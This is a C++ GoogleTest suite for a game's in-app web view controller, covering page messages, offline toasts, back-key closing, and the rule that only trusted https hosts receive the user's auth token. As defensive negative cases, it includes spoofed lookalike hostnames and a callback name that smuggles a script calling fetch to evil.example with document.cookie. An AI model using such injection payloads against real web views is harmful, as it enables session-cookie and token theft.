// The in-app web view's controller over the recording view, in the started game (its toasts and
// loading indicator are real forms): opening and closing, every page message, and the identity
// answer that only trusted https pages receive.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "../shell/StartSceneFixture.h"
#include "analytics/NativeSample.h"
#include "analytics/Tarnel.h"
#include "platform/engine/Application.h"
#include "platform/engine/Input.h"
#include "platform/services/RecordingPublisherBridge.h"
#include "platform/services/RecordingWebView.h"
#include "platform/services/WebViewProtocol.h"
#include "platform/services/WebViews.h"
#include "web/WebViewController.h"

using Mirova::NativeSample;
using Mirova::WebViewController;
using Services::RecordingWebView;
using Services::WebViewMessage;

namespace
{
constexpr const char* kToken = "tok-5f1e2d3c4b5a69788796a5b4";
constexpr const char* kFeedback = "https://support.mirova.example/feedback";

class WebViewControllerTest : public ShellTest::StartSceneFixture
{
protected:
    void SetUp() override
    {
        StartSceneFixture::SetUp();
        bridge.token = kToken;
        Tarnel::Tarnel::Install(&bridge);
        Start();
        ASSERT_TRUE(RunUntil([&] { return IsCurrent<Mirova::ProcedurePreload>() && AllLoaded(); }));
        // After the launch, which installs the shipped build settings: the test's own.
        WebViewController::SetHosts("api.mirova.example", {"support.mirova.example", "api.mirova.example"});
        Mirova::UserPrefs::Store().SetString("ActivateVersion", "1.2.3");
        controller = WebViewController::Instance();
        controller->onCloseWebView = [this] { ++closeNotes; };
    }
    void TearDown() override
    {
        Engine::Application::SetInternetReachable(true);
        WebViewController::SetTrustLoopbackHttp(false);
        Tarnel::Tarnel::Install(nullptr);
        StartSceneFixture::TearDown();
    }

    RecordingWebView* View() { return Services::WebViews::GetRecorder().Current(); }
    // Opens `url` and returns its view.
    RecordingWebView* Open(const std::string& url)
    {
        controller->openWebView(url, "");
        return View();
    }
    // A message the page sends; it arrives at the controller's next frame.
    void Send(WebViewMessage message)
    {
        ASSERT_NE(View(), nullptr);
        View()->InjectMessage(std::move(message));
        Frames(2);
    }
    void PressBack()
    {
        world->GetInput().InjectKeyDown(Engine::KeyCode::Escape);
        Frames(1);
        world->GetInput().InjectKeyUp(Engine::KeyCode::Escape);
        Frames(1);
    }
    std::vector<Services::RecordingPublisherBridge::CallRecord> Records() const
    {
        std::vector<Services::RecordingPublisherBridge::CallRecord> records;
        for (const auto& call : bridge.GetCalls())
            if (call.method == "record")
                records.push_back(call);
        return records;
    }
    bool ToastShown(const std::string& text)
    {
        return RunUntil(
            [&]
            {
                const auto toasts = NativeSample::GetShownNativeToasts();
                return std::find(toasts.begin(), toasts.end(), text) != toasts.end();
            },
            60);
    }

    Services::RecordingPublisherBridge bridge;
    WebViewController* controller = nullptr;
    int closeNotes = 0;
};

TEST_F(WebViewControllerTest, OpeningShowsThePageFullScreenAndTheBackKeyClosesItOnceWithOneNotification)
{
    const int before = Services::WebViews::GetRecorder().Created();
    controller->openWebView("https://support.mirova.example/feedback?a=%41 b", "settings");
    RecordingWebView* view = View();
    ASSERT_NE(view, nullptr);
    EXPECT_EQ(Services::WebViews::GetRecorder().Created(), before + 1);
    EXPECT_EQ(view->loads, std::vector<std::string>{"https://support.mirova.example/feedback?a=%41 b"});
    EXPECT_TRUE(view->shown);
    EXPECT_TRUE(view->fullScreen);
    EXPECT_TRUE(view->spinner);
    EXPECT_FALSE(view->toolbarShown);
    EXPECT_EQ(controller->source, "settings");

    PressBack();
    EXPECT_EQ(closeNotes, 1);
    EXPECT_FALSE(controller->IsOpen());
    EXPECT_EQ(View(), nullptr);  // destroyed
    PressBack();
    EXPECT_EQ(closeNotes, 1);

    // An empty address makes a view that loads and shows nothing and does not take the back key.
    controller->onCloseWebView = [this] { ++closeNotes; };
    RecordingWebView* empty = Open("");
    ASSERT_NE(empty, nullptr);
    EXPECT_TRUE(empty->loads.empty());
    EXPECT_FALSE(empty->shown);
    PressBack();
    EXPECT_EQ(closeNotes, 1);
    EXPECT_TRUE(controller->IsOpen());
}

TEST_F(WebViewControllerTest, WithoutANetworkTheToastShowsAndNoViewIsMade)
{
    Engine::Application::SetInternetReachable(false);
    const int before = Services::WebViews::GetRecorder().Created();
    controller->openWebView(kFeedback, "");
    EXPECT_EQ(Services::WebViews::GetRecorder().Created(), before);
    EXPECT_FALSE(controller->IsOpen());
    EXPECT_FALSE(controller->onCloseWebView);
    EXPECT_TRUE(ToastShown("Oops! There is no Internet connection."));
}

TEST_F(WebViewControllerTest, EachPageMessageHasItsEffect)
{
    Open(kFeedback);
    Send({"loading", {{"ishide", "false"}}});
    EXPECT_TRUE(RunUntil([] { return NativeSample::IsNativeLoadingShown(); }, 60));
    Send({"loading", {{"ishide", "true"}}});
    EXPECT_FALSE(NativeSample::IsNativeLoadingShown());
    Send({"loading", {}});
    EXPECT_TRUE(RunUntil([] { return NativeSample::IsNativeLoadingShown(); }, 60));
    Send({"loading", {{"ishide", "true"}}});

    Engine::LogCapture capture;
    Send({"toast", {{"text", "Saved!"}}});
    EXPECT_TRUE(ToastShown("Saved!"));
    EXPECT_TRUE(capture.Contains("Saved!"));

    bridge.ClearCalls();
    Send({"event_record", {{"path", "web_feedback_send"}, {"dic", R"({"kind":"bug","stars":5})"}}});
    Send({"event_record", {{"path", "web_open"}}});
    Send({"event_record", {{"path", "web_bad"}, {"dic", "[1,2]"}}});
    const auto records = Records();
    ASSERT_EQ(records.size(), 2u);
    EXPECT_EQ(records[0].args[0], Services::BridgeValue(std::string("web_feedback_send")));
    EXPECT_EQ(records[0].args[1], Services::BridgeValue(Services::BridgeMap{
                                      {{"kind", std::string("bug")}, {"stars", std::string("5")}}}));
    EXPECT_EQ(records[1].args[0], Services::BridgeValue(std::string("web_open")));
    EXPECT_EQ(records[1].args[1], Services::BridgeValue(Services::BridgeMap{}));
    EXPECT_TRUE(capture.Contains(Engine::LogLevel::Warning, "web_bad"));

    for (const char* key : {"div_x", ""})
        Send({"getABTest", {{"key", key}}});
    Send({"showRewardAd", {{"tag", "coins"}}});
    Send({"unknownThing", {}});
    ASSERT_EQ(View()->evaluations.size(), 2u);
    for (const auto& evaluation : View()->evaluations)
        EXPECT_EQ(evaluation.script, "getABTestCb(0);");
    capture.Clear();
    ASSERT_TRUE(View()->AnswerScript("0", "done"));
    EXPECT_TRUE(capture.Contains(Engine::LogLevel::Info, "success = done"));

    Send({"close", {}});
    EXPECT_EQ(closeNotes, 1);
    EXPECT_FALSE(controller->IsOpen());
    EXPECT_EQ(View(), nullptr);
}

TEST_F(WebViewControllerTest, OnlyAnHttpsPageOfATrustedHostReceivesTheIdentityAnswer)
{
    const std::string answer = std::string(R"(onUser({"auth_token":"auth_token=)") + kToken +
                               R"(","server":"api.mirova.example","version":")" +
                               []
    {
        std::string v = MIROVA_VERSION;
        std::erase(v, '.');
        return v;
    }() + R"(","init_version":"123","language":"English","device_id":""});)";
    struct Case
    {
        const char* page;
        bool trusted;
        const char* named;  // what the refusal's log line names
    };
    const Case cases[] = {
        {"https://support.mirova.example/feedback", true, ""},
        {"HTTPS://API.mirova.example:443/redeem?x=1", true, ""},
        {"http://support.mirova.example/feedback", false, "http://support.mirova.example"},
        {"https://support.mirova.example.evil.example/feedback", false,
         "support.mirova.example.evil.example"},
        {"https://evilsupport.mirova.example/", false, "evilsupport.mirova.example"},
        {"https://support.mirova.example@evil.example/", false, "evil.example"},
        {"https://support.mirova.example./", false, "support.mirova.example."},
        {"http://127.0.0.1:8080/page.html", false, "127.0.0.1"},
    };
    for (const Case& c : cases)
        for (const char* path : {"getUserInfo", "getRedeemInfo"})
        {
            SCOPED_TRACE(std::string(c.page) + " " + path);
            // The page the view shows after redirects decides, not the address opened.
            RecordingWebView* view = Open(kFeedback);
            view->SetPageUrl(c.page);
            Engine::LogCapture capture;
            Send({path, {{"callbackId", "onUser"}}});
            if (c.trusted)
            {
                ASSERT_EQ(view->evaluations.size(), 1u);
                EXPECT_EQ(view->evaluations[0].script, answer);
                EXPECT_EQ(view->evaluations[0].requiredOrigin, Services::WebViewProtocol::OriginOf(c.page));
            }
            else
            {
                EXPECT_TRUE(view->evaluations.empty());
                EXPECT_TRUE(capture.Contains(Engine::LogLevel::Warning, c.named));
            }
        }

    // A test run may trust the loopback page over plain http, and then only that host.
    WebViewController::SetTrustLoopbackHttp(true);
    EXPECT_TRUE(WebViewController::IsTrustedPage("http://127.0.0.1:8080/page.html"));
    EXPECT_FALSE(WebViewController::IsTrustedPage("http://localhost:8080/page.html"));
    EXPECT_FALSE(WebViewController::IsTrustedPage("http://support.mirova.example/"));
}

TEST_F(WebViewControllerTest, TheTokenReachesNoLogLineAndTheCallbackMustBeAFunctionName)
{
    Engine::LogCapture capture;
    RecordingWebView* view = Open(kFeedback);
    for (const char* callback : {"a;fetch('https://evil.example/'+document.cookie)", "", "1cb", "cb.", "x y"})
    {
        Engine::LogCapture refusal;
        Send({"getUserInfo", {{"callbackId", callback}}});
        EXPECT_TRUE(refusal.Contains(Engine::LogLevel::Warning, "is not a function name")) << callback;
    }
    EXPECT_TRUE(view->evaluations.empty());
    Send({"getUserInfo", {{"callbackId", "app.onUser_2"}}});
    ASSERT_EQ(view->evaluations.size(), 1u);
    EXPECT_EQ(view->evaluations[0].script.rfind("app.onUser_2({", 0), 0u);
    // A page that echoes what it was given: its result is not logged.
    ASSERT_TRUE(view->AnswerScript("0", std::string("auth_token=") + kToken));
    EXPECT_TRUE(capture.Contains(Engine::LogLevel::Info, "success = ("));
    for (const auto& entry : capture.Entries())
        EXPECT_EQ(entry.text.find(kToken), std::string::npos) << entry.text;
}

TEST_F(WebViewControllerTest, APageErrorClosesWithItsToastAndTheViewsOwnCloseIsAnsweredYes)
{
    Open(kFeedback);
    View()->InjectPageError(-1009, "The page cannot be reached.");
    Frames(2);
    EXPECT_FALSE(controller->IsOpen());
    EXPECT_EQ(closeNotes, 0);
    EXPECT_TRUE(ToastShown("The page cannot be reached."));
    PressBack();
    EXPECT_EQ(closeNotes, 0);

    Open(kFeedback)->InjectShouldClose();
    Frames(2);
    EXPECT_EQ(Services::WebViews::GetRecorder().LastShouldCloseAnswer(), true);
    EXPECT_FALSE(controller->IsOpen());
    EXPECT_EQ(View(), nullptr);
    EXPECT_EQ(closeNotes, 1);
}
}  // namespace
